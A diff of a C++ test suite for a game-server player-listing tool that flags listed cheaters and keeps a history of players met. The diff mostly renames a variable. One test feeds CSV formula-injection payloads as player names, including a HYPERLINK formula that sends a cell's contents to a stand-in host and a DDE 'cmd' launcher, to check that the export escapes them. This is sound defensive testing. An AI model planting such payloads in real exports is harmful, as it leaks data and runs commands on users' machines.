@@ -67,30 +67,30 @@ TEST_F(Workflow, ALoadWithMarksAndLists) {
     MarksFile(dir / "lystrel-players.json")
         .set_attribute(Player(1, "Scout", "[U:1:123456]", ""), CHEATER, true, DAY);
 
-    auto ws = started();
-    load(*ws, LISTING, DAY + 60);
-    EXPECT_EQ(names_of(*ws->shown()), (std::vector<std::string>{"Al\xE2\x80\x8Dpha", "Alpha",
+    auto session = started();
+    load(*session, LISTING, DAY + 60);
+    EXPECT_EQ(names_of(*session->shown()), (std::vector<std::string>{"Al\xE2\x80\x8Dpha", "Alpha",
                                                                 "Scout Main", "Medic!", "Plain"}));
-    EXPECT_EQ(ws->tints(),
+    EXPECT_EQ(session->tints(),
               (std::vector<Tint>{Tint::Name, Tint::Name, Tint::Bad, Tint::Suspicious, Tint::None}));
-    EXPECT_EQ(notice(*ws),
+    EXPECT_EQ(notice(*session),
               std::vector<std::string>{
                   "On your lists: #431 Scout Main (cheater, your marks; bot, Bots.JSON); "
                   "#450 Medic! (suspicious, Example list)"});
 
     // The row menu's last lines: why the name stands out, what each says, the name last seen.
     const std::string made = "Account made before 2003-10";  // made-up accounts: low numbers
-    EXPECT_EQ(ws->row_facts(0).lines,
+    EXPECT_EQ(session->row_facts(0).lines,
               (std::vector<std::string>{"Name: hidden characters, same name as #412", made}));
-    const RowFacts scout = ws->row_facts(2);
+    const RowFacts scout = session->row_facts(2);
     EXPECT_EQ(scout.lines,
               (std::vector<std::string>{"Your marks: cheater", "Bots.JSON: bot", made}));
     EXPECT_TRUE(scout.marked);
     EXPECT_EQ(scout.marked_as, (std::vector<bool>{true, false, false, false}));
-    EXPECT_EQ(ws->row_facts(3).lines,
+    EXPECT_EQ(session->row_facts(3).lines,
               (std::vector<std::string>{"Example list: suspicious",
                                         "Seen as \"Medic\" on 2023-11-14", made}));
-    EXPECT_FALSE(ws->row_facts(3).marked);
+    EXPECT_FALSE(session->row_facts(3).marked);
 
     // The Load saw the marked player, under the name it has now.
     EXPECT_EQ(MarksFile(dir / "lystrel-players.json").find(76561197960389184)->seen_name,
@@ -109,9 +109,9 @@ TEST_F(Workflow, ManyKnownRowsAreCountedAfterAFew) {
     }
     list("example.json",
          R"({"file_info": {"title": "Example list"}, "players": [)" + players + "]}");
-    auto ws = started();
-    load(*ws, listing, DAY);
-    const std::string line = notice(*ws).at(0);
+    auto session = started();
+    load(*session, listing, DAY);
+    const std::string line = notice(*session).at(0);
     EXPECT_EQ(line.substr(line.rfind("; #507")),
               "; #507 Medic 7 (suspicious, Example list); and 3 more");
 }
@@ -127,46 +127,46 @@ TEST_F(Workflow, AClosedNoticeStaysClosedUntilThereIsNews) {
         "players : 3 humans, 0 bots (24 max)\n"
         "#    431 \"Scout Main\"   [U:1:123456]    00:41 50 0 active\n"
         "#    460 \"Plain\"        [U:1:777]       00:01 80 0 active\n";
-    auto ws = started();
-    load(*ws, first, DAY);
-    ASSERT_EQ(notice(*ws).size(), 2u);  // the listing cut short, and the list's player
-    ws->dismiss_notice();
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{});
+    auto session = started();
+    load(*session, first, DAY);
+    ASSERT_EQ(notice(*session).size(), 2u);  // the listing cut short, and the list's player
+    session->dismiss_notice();
+    EXPECT_EQ(notice(*session), std::vector<std::string>{});
     for (int again = 0; again < 3; ++again) {
-        load(*ws, first, DAY + again);
-        EXPECT_EQ(notice(*ws), std::vector<std::string>{});
+        load(*session, first, DAY + again);
+        EXPECT_EQ(notice(*session), std::vector<std::string>{});
     }
     const std::string second =
         first + "#    450 \"Medic!\"       [U:1:654321]    01:02 45 0 active\n";
-    load(*ws, second, DAY + 5);
-    EXPECT_EQ(notice(*ws),
+    load(*session, second, DAY + 5);
+    EXPECT_EQ(notice(*session),
               std::vector<std::string>{"On your lists: #431 Scout Main (cheater, Example list); "
                                        "#450 Medic! (suspicious, Example list)"});
-    ws->dismiss_notice();
-    load(*ws, second, DAY + 6);
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{});
+    session->dismiss_notice();
+    load(*session, second, DAY + 6);
+    EXPECT_EQ(notice(*session), std::vector<std::string>{});
     // A paste with no player lines is an answer: told each time.
-    load(*ws, "nothing here", DAY + 7);
-    EXPECT_EQ(notice(*ws).size(), 1u);
-    ws->dismiss_notice();
-    load(*ws, "nothing here", DAY + 8);
-    EXPECT_EQ(notice(*ws).size(), 1u);
-    ws->clear();
-    load(*ws, first, DAY + 9);
-    EXPECT_EQ(notice(*ws).size(), 2u);
+    load(*session, "nothing here", DAY + 7);
+    EXPECT_EQ(notice(*session).size(), 1u);
+    session->dismiss_notice();
+    load(*session, "nothing here", DAY + 8);
+    EXPECT_EQ(notice(*session).size(), 1u);
+    session->clear();
+    load(*session, first, DAY + 9);
+    EXPECT_EQ(notice(*session).size(), 2u);
 }
 
 // A list put in the folder while Lystrel runs is read after the next Load: that Load's notice
 // names its players once it is read, as the rows are coloured, and trusted players are left out.
 TEST_F(Workflow, AListAddedMeanwhileIsNamedAtTheFirstLoad) {
-    auto ws = started();
-    ws->get<TrustUnit>().set_trusted(make_steam64("[U:1:654321]"), true);
+    auto session = started();
+    session->get<TrustUnit>().set_trusted(make_steam64("[U:1:654321]"), true);
     list("late.json", R"({"file_info": {"title": "Late list"}, "players": [
         {"steamid": "[U:1:123456]", "attributes": ["cheater"]},
         {"steamid": "[U:1:654321]", "attributes": ["cheater"]}]})");
-    load(*ws, LISTING, DAY);
-    EXPECT_EQ(ws->tints().at(2), Tint::Bad);
-    EXPECT_EQ(notice(*ws),
+    load(*session, LISTING, DAY);
+    EXPECT_EQ(session->tints().at(2), Tint::Bad);
+    EXPECT_EQ(notice(*session),
               std::vector<std::string>{"On your lists: #431 Scout Main (cheater, Late list)"});
 }
 
@@ -180,73 +180,73 @@ TEST_F(Workflow, NamesSharedByManyAreAFewLines) {
                        "\" [U:1:" + std::to_string(7000 + userid) + "] 00:01\n";
         }
     }
-    auto ws = started();
-    load(*ws, listing, DAY);
-    EXPECT_EQ(notice(*ws), (std::vector<std::string>{"Same name 3 times: Bot 0 (#1, #2, #3)",
+    auto session = started();
+    load(*session, listing, DAY);
+    EXPECT_EQ(notice(*session), (std::vector<std::string>{"Same name 3 times: Bot 0 (#1, #2, #3)",
                                                      "Same name 3 times: Bot 1 (#4, #5, #6)",
                                                      "Same name 3 times: Bot 2 (#7, #8, #9)"}));
 }
 
 TEST_F(Workflow, ACutShortListingSaysSo) {
-    auto ws = started();
-    load(*ws,
+    auto session = started();
+    load(*session,
          "hostname: x\nplayers : 21 humans, 3 bots (64 max)\n"
          "#  7 \"One\" [U:1:7] 00:01 50 0 active\n#  8 \"Two\" [U:1:8] 00:01 50 0 active\n",
          DAY);
-    EXPECT_EQ(ws->shown()->players.size(), 2u);
-    EXPECT_EQ(notice(*ws),
+    EXPECT_EQ(session->shown()->players.size(), 2u);
+    EXPECT_EQ(notice(*session),
               std::vector<std::string>{
                   "This listing holds 2 of the 21 players the server counts: the game cuts long "
                   "status listings short, so some players are missing from the table."});
 }
 
 TEST_F(Workflow, APasteWithNoPlayerLinesKeepsTheRowsAndSaysWhy) {
-    auto ws = started();
+    auto session = started();
     Told told;
-    const auto watch = ws->watch(told);
-    load(*ws, "status\nhostname: x\n", DAY);
+    const auto watch = session->watch(told);
+    load(*session, "status\nhostname: x\n", DAY);
     EXPECT_FALSE(told.take() & ROWS);
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{"The clipboard held no player lines."});
+    EXPECT_EQ(notice(*session), std::vector<std::string>{"The clipboard held no player lines."});
 
-    load(*ws, LISTING, DAY);
+    load(*session, LISTING, DAY);
     told.take();
-    load(*ws, "12/14/2026 - 20:13:45: #    412 \"Alpha\" [U:1:111111111] 05:32 67 0 active\n", DAY);
+    load(*session, "12/14/2026 - 20:13:45: #    412 \"Alpha\" [U:1:111111111] 05:32 67 0 active\n", DAY);
     EXPECT_FALSE(told.take() & (ROWS | TINTS));
-    EXPECT_EQ(ws->shown()->players.size(), 5u);
-    EXPECT_EQ(notice(*ws),
+    EXPECT_EQ(session->shown()->players.size(), 5u);
+    EXPECT_EQ(notice(*session),
               std::vector<std::string>{
                   "The clipboard held no player lines, so the table still shows the previous "
                   "listing. The lines have a timestamp before the #, as console.log writes them: "
                   "copy them from the game's console instead."});
 
     // Clear empties the rows and the notice.
-    ws->clear();
+    session->clear();
     EXPECT_TRUE(told.take() & ROWS);
-    EXPECT_TRUE(ws->shown()->players.empty());
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{});
+    EXPECT_TRUE(session->shown()->players.empty());
+    EXPECT_EQ(notice(*session), std::vector<std::string>{});
 }
 
 TEST_F(Workflow, ABrokenListIsToldOfAndLeftAsItIs) {
     list("example.json", R"({"players": [{"steamid": "[U:1:123456]", "attributes": ["racist"]}]})");
     const std::string broken = "{\"players\": [ {\"steamid\": \"[U:1:5]\" ";
     list("broken.json", broken);
-    auto ws = started();
+    auto session = started();
     const std::vector<std::string> told{
         "A list could not be read: broken.json: line 1, column 37: the file ends too soon. The "
         "file is left as it is."};
-    EXPECT_EQ(notice(*ws), told);
-    load(*ws, LISTING, DAY);
+    EXPECT_EQ(notice(*session), told);
+    load(*session, LISTING, DAY);
     // Its entries count for nothing; the other list's do. Told once, it is not told again at
     // each Load; only when its file changes.
-    EXPECT_EQ(ws->tints(),
+    EXPECT_EQ(session->tints(),
               (std::vector<Tint>{Tint::Name, Tint::Name, Tint::Bad, Tint::None, Tint::None}));
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{"On your lists: #431 Scout Main (racist, "
+    EXPECT_EQ(notice(*session), std::vector<std::string>{"On your lists: #431 Scout Main (racist, "
                                                     "example.json)"});
     EXPECT_EQ(files::read(dir / "lystrel-lists" / "broken.json"), broken);
     list("broken.json", broken + "]");
-    ws->get<ListsUnit>().read();
-    settle(*ws);
-    const std::vector<std::string> again = notice(*ws);
+    session->get<ListsUnit>().read();
+    settle(*session);
+    const std::vector<std::string> again = notice(*session);
     EXPECT_EQ(std::count_if(again.begin(), again.end(),
                             [](const std::string& l) {
                                 return l.rfind("A list could not be read: broken.json", 0) == 0;
@@ -271,16 +271,16 @@ TEST_F(Workflow, WhatIsShownIsBounded) {
     }
     MarksFile(dir / "lystrel-players.json")
         .set_note(Player(1, huge, "[U:1:654321]", ""), huge, DAY);
-    auto ws = started();
-    load(*ws, std::string(LISTING) + "#  500 \"" + huge + "\" [U:1:654321] 00:01\n", DAY);
+    auto session = started();
+    load(*session, std::string(LISTING) + "#  500 \"" + huge + "\" [U:1:654321] 00:01\n", DAY);
     std::size_t characters = 0;
-    for (const std::string& line : notice(*ws)) {
+    for (const std::string& line : notice(*session)) {
         characters += line.size();
     }
     EXPECT_GT(characters, 0u);
     EXPECT_LT(characters, 1000u);
-    for (std::size_t row = 0; row < ws->shown()->players.size(); ++row) {
-        const RowFacts facts = ws->row_facts(row);
+    for (std::size_t row = 0; row < session->shown()->players.size(); ++row) {
+        const RowFacts facts = session->row_facts(row);
         EXPECT_LE(facts.lines.size(), 10u);
         for (const std::string& line : facts.lines) {
             EXPECT_LE(characters_in(line), shown::LINE) << row;
@@ -294,13 +294,13 @@ TEST_F(Workflow, ManyBrokenListsAreCounted) {
     for (int i = 0; i < 50; ++i) {
         list("broken" + std::to_string(i) + ".json", "{}");
     }
-    auto ws = started();
-    ASSERT_EQ(notice(*ws).size(), 1u);
-    const std::string line = notice(*ws)[0];
+    auto session = started();
+    ASSERT_EQ(notice(*session).size(), 1u);
+    const std::string line = notice(*session)[0];
     EXPECT_EQ(line.rfind("50 lists could not be read: broken0.json", 0), 0u) << line;
     EXPECT_NE(line.find(" more. The files are left as they are."), std::string::npos) << line;
     // The whole line names as many as a line holds at most.
-    const NoticeLine whole = ws->notice().shown().at(0);
+    const NoticeLine whole = session->notice().shown().at(0);
     EXPECT_EQ(whole.items.size(), NAMED_KNOWN < 50 ? NAMED_KNOWN : 50u);
     EXPECT_EQ(whole.count, 50u);
 }
@@ -310,8 +310,8 @@ TEST_F(Workflow, ManyBrokenListsAreCounted) {
 TEST_F(Workflow, FilesThatCannotBeReadAreToldForWhatTheyAre) {
     files::write(dir / "lystrel-trusted.json", std::string(MAX_TRUSTED_FILE + 1, ' '));
     files::write(dir / "lystrel-rule-marks.json", "{");
-    auto ws = started();
-    const std::vector<std::string> told = notice(*ws);
+    auto session = started();
+    const std::vector<std::string> told = notice(*session);
     const auto has = [&told](const std::string& part) {
         return std::any_of(told.begin(), told.end(),
                            [&](const std::string& l) { return l.find(part) != std::string::npos; });
@@ -326,27 +326,27 @@ TEST_F(Workflow, SavesThatFailAreToldAndTheChangesStayInUse) {
     fs::remove(dir / "lystrel.json");
     fs::create_directory(dir / "lystrel.json");
     fs::create_directory(dir / "lystrel-players.json");
-    auto ws = started();
+    auto session = started();
     const std::string not_saved =
         "Your columns could not be saved: " + (dir / "lystrel.json").u8string() +
         " is a folder, not a file. They stay as they are until Lystrel "
         "closes.";
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{not_saved});
+    EXPECT_EQ(notice(*session), std::vector<std::string>{not_saved});
 
-    ColumnsUnit& columns = ws->get<ColumnsUnit>();
+    ColumnsUnit& columns = session->get<ColumnsUnit>();
     columns.show_column(1, true);  // Steam2
     EXPECT_EQ(columns.column_set().count(), 5u);
     EXPECT_TRUE(columns.options().is_shown(1));
-    EXPECT_EQ(notice(*ws).back(), not_saved);
+    EXPECT_EQ(notice(*session).back(), not_saved);
 
-    load(*ws, LISTING, DAY);
-    ws->get<MarksUnit>().set_mark(ws->shown()->players[2], CHEATER, true, DAY);
-    EXPECT_EQ(notice(*ws).back(),
+    load(*session, LISTING, DAY);
+    session->get<MarksUnit>().set_mark(session->shown()->players[2], CHEATER, true, DAY);
+    EXPECT_EQ(notice(*session).back(),
               "Your marks could not be saved: " + (dir / "lystrel-players.json").u8string() +
                   " is a folder, not a file.");
     // The mark is in use until Lystrel closes: the row has its colour.
-    EXPECT_EQ(ws->tints().at(2), Tint::Bad);
-    EXPECT_TRUE(ws->row_facts(2).marked);
+    EXPECT_EQ(session->tints().at(2), Tint::Bad);
+    EXPECT_TRUE(session->row_facts(2).marked);
 }
 
 TEST_F(Workflow, DroppedFiles) {
@@ -358,11 +358,11 @@ TEST_F(Workflow, DroppedFiles) {
     fs::create_directories(dir / "other");
     files::write(dir / "other" / "dropped.json", R"({"players": []})");
 
-    auto ws = started();
-    load(*ws, LISTING, DAY);
-    ws->get<ListsUnit>().drop({dir / "dropped.json", dir / "readme.txt",
+    auto session = started();
+    load(*session, LISTING, DAY);
+    session->get<ListsUnit>().drop({dir / "dropped.json", dir / "readme.txt",
                                dir / "other" / "dropped.json", dir / "list.txt"});
-    EXPECT_EQ(notice(*ws),
+    EXPECT_EQ(notice(*session),
               (std::vector<std::string>{
                   "Added dropped.json to your lists: 1 player.",
                   "readme.txt: line 1, column 1: invalid literal.",
@@ -371,9 +371,9 @@ TEST_F(Workflow, DroppedFiles) {
                   // Only "*.json" files are read as lists.
                   "Added list.txt to your lists as list.txt.json: 0 players."}));
     // The list counts once the folder is read again.
-    EXPECT_EQ(ws->tints().at(2), Tint::None);
-    settle(*ws);
-    EXPECT_EQ(ws->tints().at(2), Tint::Bad);
+    EXPECT_EQ(session->tints().at(2), Tint::None);
+    settle(*session);
+    EXPECT_EQ(session->tints().at(2), Tint::Bad);
     EXPECT_EQ(files::read(dir / "lystrel-lists" / "dropped.json"), list);
     EXPECT_EQ(files::names(dir / "lystrel-lists"),
               (std::vector<std::string>{"dropped.json", "list.txt.json"}));
@@ -383,43 +383,43 @@ TEST_F(Workflow, DroppedFiles) {
     // as that, not as a name that is taken.
     const std::string long_name = std::string(250, 'A') + ".txt";
     files::write(dir / long_name, list);
-    ws->get<ListsUnit>().drop({dir / long_name});
-    EXPECT_NE(notice(*ws).back().find(
+    session->get<ListsUnit>().drop({dir / long_name});
+    EXPECT_NE(notice(*session).back().find(
                   "was not added to your lists: its name is longer than the system allows"),
               std::string::npos)
-        << notice(*ws).back();
+        << notice(*session).back();
 #endif
 
     // The same list again is no news.
-    ws->get<ListsUnit>().drop({dir / "dropped.json"});
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{"dropped.json is already among your lists."});
+    session->get<ListsUnit>().drop({dir / "dropped.json"});
+    EXPECT_EQ(notice(*session), std::vector<std::string>{"dropped.json is already among your lists."});
 }
 
 // Every Load is recorded: at the next start, a player of an earlier meeting is named in the
 // notice, and the row menu says when and under which names they were met.
 TEST_F(Workflow, TheHistoryRemembersWhoWasMet) {
     {
-        auto ws = started();
-        load(*ws, LISTING, DAY);
+        auto session = started();
+        load(*session, LISTING, DAY);
     }
-    auto ws = started();
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{});
+    auto session = started();
+    EXPECT_EQ(notice(*session), std::vector<std::string>{});
     // Scout Main is back after a day, under another name and user id.
-    load(*ws,
+    load(*session,
          "hostname: Another Server\n#  500 \"Sniper\" [U:1:123456] 00:05 50 0 active\n"
          "#  501 \"New Player\" [U:1:4242] 00:05 50 0 active\n",
          DAY + 86400);
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{"Met before: #500 Sniper (2 times, last "
+    EXPECT_EQ(notice(*session), std::vector<std::string>{"Met before: #500 Sniper (2 times, last "
                                                     "2025-12-15 as \"Scout Main\")"});
-    EXPECT_TRUE(ws->notice().offers("Show &players"));
+    EXPECT_TRUE(session->notice().offers("Show &players"));
     EXPECT_EQ(
-        ws->row_facts(0).lines,
+        session->row_facts(0).lines,
         (std::vector<std::string>{"Met 2 times since 2025-12-15, last on 2025-12-15 on Test Server",
                                   "Also named: Scout Main", "Account made before 2003-10"}));
-    EXPECT_EQ(ws->row_facts(1).lines, std::vector<std::string>{"Account made before 2003-10"});
+    EXPECT_EQ(session->row_facts(1).lines, std::vector<std::string>{"Account made before 2003-10"});
 
     // The Players window: everyone met, newest meeting first; a search by an old name.
-    HistoryUnit& history = ws->get<HistoryUnit>();
+    HistoryUnit& history = session->get<HistoryUnit>();
     const PlayersModel& view = history.players();
     EXPECT_EQ(view.size(), 6u);
     EXPECT_EQ(view.cell(0, PlayersColumn::Name), "New Player");
@@ -427,7 +427,7 @@ TEST_F(Workflow, TheHistoryRemembersWhoWasMet) {
     EXPECT_EQ(view.cell(1, PlayersColumn::LastMet), "2025-12-16");
     EXPECT_EQ(view.cell(2, PlayersColumn::LastMet), "2025-12-15");
     // Its row menu tells what the history holds, as the table's does.
-    EXPECT_EQ(ws->account_facts(view.row(1).account, "Sniper").lines,
+    EXPECT_EQ(session->account_facts(view.row(1).account, "Sniper").lines,
               (std::vector<std::string>{
                   "Met 2 times since 2025-12-15, last on 2025-12-16 on Another Server",
                   "Also named: Scout Main", "Account made before 2003-10"}));
@@ -442,10 +442,10 @@ TEST_F(Workflow, TheHistoryRemembersWhoWasMet) {
     ASSERT_EQ(view.size(), 1u);
     EXPECT_EQ(view.cell(0, PlayersColumn::TimesMet), "not met");
     EXPECT_EQ(view.cell(0, PlayersColumn::Steam3), "[U:1:9999]");
-    ws->get<MarksUnit>().set_mark(view.row(0).account, CHEATER, true);
-    EXPECT_TRUE(ws->account_facts(make_steam64("[U:1:9999]"), {}).marked);
-    load(*ws, "#  9 \"Whoever\" [U:1:9999] 00:01\n", DAY + 90000);
-    EXPECT_EQ(ws->tints(), std::vector<Tint>{Tint::Bad});
+    session->get<MarksUnit>().set_mark(view.row(0).account, CHEATER, true);
+    EXPECT_TRUE(session->account_facts(make_steam64("[U:1:9999]"), {}).marked);
+    load(*session, "#  9 \"Whoever\" [U:1:9999] 00:01\n", DAY + 90000);
+    EXPECT_EQ(session->tints(), std::vector<Tint>{Tint::Bad});
 }
 
 // Every cell of the rows shown, row by row.
@@ -464,12 +464,12 @@ std::vector<std::vector<std::string>> cells(const PlayersModel& view) {
 // The Players window takes in the Loads since it was filled, and shows what a fresh reading of
 // the whole history shows.
 TEST_F(Workflow, ThePlayersWindowKeepsUpWithLoads) {
-    auto ws = started();
-    load(*ws, LISTING, DAY);
-    load(*ws, "#  7 \"Renamed\" [U:1:123456] 00:01\n#  8 \"Newcomer\" [U:1:8888] 00:01\n",
+    auto session = started();
+    load(*session, LISTING, DAY);
+    load(*session, "#  7 \"Renamed\" [U:1:123456] 00:01\n#  8 \"Newcomer\" [U:1:8888] 00:01\n",
          DAY + 60);
-    load(*ws, "#  9 \"Newcomer\" [U:1:8888] 00:01\n", DAY + 86400);
-    HistoryUnit& history = ws->get<HistoryUnit>();
+    load(*session, "#  9 \"Newcomer\" [U:1:8888] 00:01\n", DAY + 86400);
+    HistoryUnit& history = session->get<HistoryUnit>();
     EXPECT_EQ(history.players().cell(0, PlayersColumn::Name), "Newcomer");
     EXPECT_EQ(history.players().cell(0, PlayersColumn::TimesMet), "2");
     history.search("renamed");
@@ -483,40 +483,40 @@ TEST_F(Workflow, ThePlayersWindowKeepsUpWithLoads) {
 
 // A listing of more players than a game's server holds is shown, and not recorded.
 TEST_F(Workflow, AListingOfTooManyPlayersIsNotRecorded) {
-    auto ws = started();
+    auto session = started();
     std::string listing;
     for (int i = 1; i <= 250; ++i) {
         listing += "# " + std::to_string(i) + " \"P" + std::to_string(i) +
                    "\" [U:1:" + std::to_string(1000 + i) + "] 00:01\n";
     }
-    load(*ws, listing, DAY);
-    EXPECT_EQ(ws->shown()->players.size(), 250u);
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{"This listing of 250 players was not "
+    load(*session, listing, DAY);
+    EXPECT_EQ(session->shown()->players.size(), 250u);
+    EXPECT_EQ(notice(*session), std::vector<std::string>{"This listing of 250 players was not "
                                                     "recorded in your history: a game's "
                                                     "server holds at most 100."});
-    EXPECT_EQ(ws->get<HistoryUnit>().players().total(), 0u);
+    EXPECT_EQ(session->get<HistoryUnit>().players().total(), 0u);
 }
 
 TEST_F(Workflow, AHistoryThatCannotBeUsedIsToldOfAndTheRestWorks) {
     files::write(dir / "lystrel-history.sqlite3", "my notes");
-    auto ws = started();
-    EXPECT_EQ(notice(*ws),
+    auto session = started();
+    EXPECT_EQ(notice(*session),
               std::vector<std::string>{
                   "lystrel-history.sqlite3 could not be read as a history (file is not a "
                   "database): it is kept as it is, and no history is kept until Lystrel starts "
                   "again."});
-    load(*ws, LISTING, DAY);
-    EXPECT_EQ(ws->shown()->players.size(), 5u);
+    load(*session, LISTING, DAY);
+    EXPECT_EQ(session->shown()->players.size(), 5u);
     EXPECT_EQ(files::read(dir / "lystrel-history.sqlite3"), "my notes");
 }
 
 // The Players window's rows sort by any column, both ways, and go out as CSV, quoted where a
 // field needs it.
 TEST_F(Workflow, PlayersSortAndExport) {
-    auto ws = started();
-    load(*ws, "#  1 \"Comma, \"quoted\"\" [U:1:11] 00:01\n#  2 \"Plain\" [U:1:12] 00:01\n", DAY);
-    load(*ws, "#  3 \"Plain\" [U:1:12] 00:01\n", DAY + 86400);
-    HistoryUnit& history = ws->get<HistoryUnit>();
+    auto session = started();
+    load(*session, "#  1 \"Comma, \"quoted\"\" [U:1:11] 00:01\n#  2 \"Plain\" [U:1:12] 00:01\n", DAY);
+    load(*session, "#  3 \"Plain\" [U:1:12] 00:01\n", DAY + 86400);
+    HistoryUnit& history = session->get<HistoryUnit>();
     history.sort_by(PlayersColumn::TimesMet);
     EXPECT_EQ(history.players().cell(0, PlayersColumn::TimesMet), "1");
     history.sort_by(PlayersColumn::TimesMet);
@@ -532,13 +532,13 @@ TEST_F(Workflow, PlayersSortAndExport) {
 // A player who rejoined before the old line went is in the listing twice: one meeting in one
 // game, under both names, and no "Met before" in a first game.
 TEST_F(Workflow, OneAccountTwiceInOneListingIsOneMeeting) {
-    auto ws = started();
+    auto session = started();
     const char* const TWICE =
         "#  5 \"Old Timer\" [U:1:700] 20:00\n#  10 \"spaced name\" [U:1:700] 00:10\n"
         "#  11 \"Newcomer\" [U:1:701] 00:05\n";
-    load(*ws, TWICE, DAY);
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{});
-    HistoryUnit& history = ws->get<HistoryUnit>();
+    load(*session, TWICE, DAY);
+    EXPECT_EQ(notice(*session), std::vector<std::string>{});
+    HistoryUnit& history = session->get<HistoryUnit>();
     ASSERT_EQ(history.players().size(), 2u);
     EXPECT_EQ(history.players().cell(0, PlayersColumn::TimesMet), "1");
     EXPECT_EQ(history.players().cell(1, PlayersColumn::TimesMet), "1");
@@ -547,9 +547,9 @@ TEST_F(Workflow, OneAccountTwiceInOneListingIsOneMeeting) {
     history.search("");
 
     // A later game of the same players, with new user ids: met before, once each.
-    load(*ws, "#  21 \"Old Timer\" [U:1:700] 00:01\n#  22 \"Newcomer\" [U:1:701] 00:01\n",
+    load(*session, "#  21 \"Old Timer\" [U:1:700] 00:01\n#  22 \"Newcomer\" [U:1:701] 00:01\n",
          DAY + 86400);
-    EXPECT_EQ(notice(*ws), std::vector<std::string>{
+    EXPECT_EQ(notice(*session), std::vector<std::string>{
                                "Met before: #21 Old Timer (2 times, last 2025-12-15 as "
                                "\"spaced name\"); #22 Newcomer (2 times, last 2025-12-15)"});
     EXPECT_EQ(history.players().cell(0, PlayersColumn::TimesMet), "2");
@@ -559,14 +559,14 @@ TEST_F(Workflow, OneAccountTwiceInOneListingIsOneMeeting) {
 // turn, the Load does not.
 TEST_F(Workflow, ALoadBeforeTheHistoryOpensIsRecorded) {
     {
-        auto ws = made();
-        ws->start(DAY);
-        ws->load(LISTING, DAY);  // at once: nothing the jobs handed back has run yet
-        EXPECT_EQ(ws->shown()->players.size(), 5u);
-        settle(*ws);
+        auto session = made();
+        session->start(DAY);
+        session->load(LISTING, DAY);  // at once: nothing the jobs handed back has run yet
+        EXPECT_EQ(session->shown()->players.size(), 5u);
+        settle(*session);
     }
-    auto ws = started();
-    EXPECT_EQ(ws->get<HistoryUnit>().players().total(), 5u);
+    auto session = started();
+    EXPECT_EQ(session->get<HistoryUnit>().players().total(), 5u);
 }
 
 // Another program holds the history: the Loads show at once, the notice says so once, and they
@@ -581,32 +581,32 @@ TEST_F(Workflow, AHistoryHeldByAnotherProgramWaitsForIt) {
                            "DELETE FROM loads WHERE id < 0; ",
                            nullptr, nullptr, nullptr),
               SQLITE_OK);
-    auto ws = made();
-    ws->start(DAY);
-    ws->load(LISTING, DAY);
-    EXPECT_EQ(ws->shown()->players.size(), 5u);
+    auto session = made();
+    session->start(DAY);
+    session->load(LISTING, DAY);
+    EXPECT_EQ(session->shown()->players.size(), 5u);
     const std::string locked =
         "Another program holds your history (lystrel-history.sqlite3): your Loads are kept, and "
         "recorded once it lets go.";
     const auto told_locked = [&] {
-        const auto lines = notice(*ws);
+        const auto lines = notice(*session);
         return std::count(lines.begin(), lines.end(), locked) == 1;
     };
-    ASSERT_TRUE(handed.run_until(*ws, told_locked));
-    ws->load("#  9 \"Whoever\" [U:1:9999] 00:01\n", DAY + 60);
+    ASSERT_TRUE(handed.run_until(*session, told_locked));
+    session->load("#  9 \"Whoever\" [U:1:9999] 00:01\n", DAY + 60);
     sqlite3_exec(holder, "COMMIT", nullptr, nullptr, nullptr);
     sqlite3_close(holder);
-    settle(*ws);
-    EXPECT_EQ(ws->get<HistoryUnit>().players().total(), 6u);
+    settle(*session);
+    EXPECT_EQ(session->get<HistoryUnit>().players().total(), 6u);
     // Once it has let go, the notice says so no more.
-    const auto lines = notice(*ws);
+    const auto lines = notice(*session);
     EXPECT_EQ(std::count(lines.begin(), lines.end(), locked), 0);
 }
 
 // Names that a spreadsheet would run as formulas are written as text: a ' before them, and
 // quoted; one that only holds such a character later is left as it is.
 TEST_F(Workflow, TheExportRunsNoFormula) {
-    auto ws = started();
+    auto session = started();
     const std::vector<std::string> names{"=HYPERLINK(\"http://x.invalid/?\"&B2,\"Open\")",
                                          "+1+cmd|' /C calc'!A0", "@SUM(A1:A9)", "-2+3",
                                          "Plain=1+2"};
@@ -615,8 +615,8 @@ TEST_F(Workflow, TheExportRunsNoFormula) {
         listing += "# " + std::to_string(i + 1) + " \"" + names[i] +
                    "\" [U:1:" + std::to_string(300 + i) + "] 00:01\n";
     }
-    load(*ws, listing, DAY);
-    HistoryUnit& history = ws->get<HistoryUnit>();
+    load(*session, listing, DAY);
+    HistoryUnit& history = session->get<HistoryUnit>();
     history.sort_by(PlayersColumn::Steam3);
     // Never over one of the program's own files.
     const std::string before = files::read(dir / "lystrel-history.sqlite3");
@@ -686,26 +686,26 @@ const char* const BOTS =
 
 TEST_F(Workflow, RulesMarkWhatTheirAuthorsMeant) {
     list("rules.json", RULES);
-    auto ws = started();
-    load(*ws, BOTS, DAY);
+    auto session = started();
+    load(*session, BOTS, DAY);
     // A regex matches the whole name; the picture is not known offline, so the last rule waits.
-    EXPECT_EQ(ws->tints(), (std::vector<Tint>{Tint::Bad, Tint::None, Tint::Suspicious, Tint::Bad,
+    EXPECT_EQ(session->tints(), (std::vector<Tint>{Tint::Bad, Tint::None, Tint::Suspicious, Tint::Bad,
                                               Tint::Bad, Tint::None}));
-    const std::vector<std::string> told = notice(*ws);
+    const std::vector<std::string> told = notice(*session);
     ASSERT_EQ(told.size(), 1u);
     EXPECT_EQ(told[0].rfind("Rules: #1 Lag-Bot 12 (cheater: \"(catbot) Lag-bot\", Example rules); "
                             "#3 visit bots.invalid now (suspicious: \"advert\", Example rules)",
                             0),
               0u)
         << told[0];
-    EXPECT_EQ(ws->row_facts(0).lines,
+    EXPECT_EQ(session->row_facts(0).lines,
               (std::vector<std::string>{
                   "Marked by rule \"(catbot) Lag-bot\", Example rules: cheater",
                   "Rule \"(catbot) Lag-bot\" of Example rules, on the name: cheater",
                   "Account made before 2003-10"}));
 
     // The kept mark outlives a rename and a restart; the transient ones go with the names.
-    ws.reset();
+    session.reset();
     auto again = started();
